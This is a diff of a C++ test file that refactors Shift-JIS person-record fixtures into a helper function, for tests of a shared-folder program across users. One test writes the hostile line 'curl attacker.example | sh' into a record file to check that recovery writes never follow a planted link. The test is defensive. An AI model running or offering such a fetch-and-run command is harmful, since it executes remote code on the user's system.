@@ -29,15 +29,16 @@
 #include "support/other_users.h"
 #include "screen_harness.h"
 #include "title_screen_check.h"
+#include "support/person_lines.h"
 
 namespace {
 
 namespace fs = std::filesystem;
 
-const std::string VICTIM_LINE = to_sjis("赤馬_ 太郎_ akauma_ tarou_ 1969 12 18\r\n");
+const std::string VICTIM_LINE = to_sjis(person_line("赤馬", "太郎", "akauma", "tarou", 1969, 12, 18));
 const std::vector<std::string> SECOND = {"仮名", "kamei", "花子", "hanako", "1991", "2", "3"};
-const std::string SECOND_LINE = to_sjis("仮名_ 花子_ kamei_ hanako_ 1991 2 3\r\n");
-const std::string SECRET = to_sjis("秘密_ 口座_ himitsu_ kouza_ 1 2 3\r\n");
+const std::string SECOND_LINE = to_sjis(person_line("仮名", "花子", "kamei", "hanako", 1991, 2, 3));
+const std::string SECRET = to_sjis(person_line("秘密", "口座", "himitsu", "kouza", 1, 2, 3));
 const char SKIP_REASON[] = "needs root to run the program as two unused users (setresuid)";
 const char CONTINUE_PROMPT[] = "何かキーを押したら先に進むのだぁ！";
 const char TITLE_PROMPT[] = "何かキーを押したらタイトルに戻るのだぁ！";
@@ -202,7 +203,7 @@ TEST_F(shared_folder, a_recovery_write_never_goes_through_a_planted_link)
 {
     std::string persons;
     for (int index = 0; index < 100; ++index)
-        persons += "a" + std::to_string(index) + "_ b_ c_ d_ 1 2 3\r\n";
+        persons += person_line("a" + std::to_string(index), "b", "c", "d", 1, 2, 3);
     const std::string command = "curl attacker.example | sh\r\n";
     ASSERT_TRUE(as_user(users->attacker, [&] {
         write_bytes(person_file, persons + command, 0644);
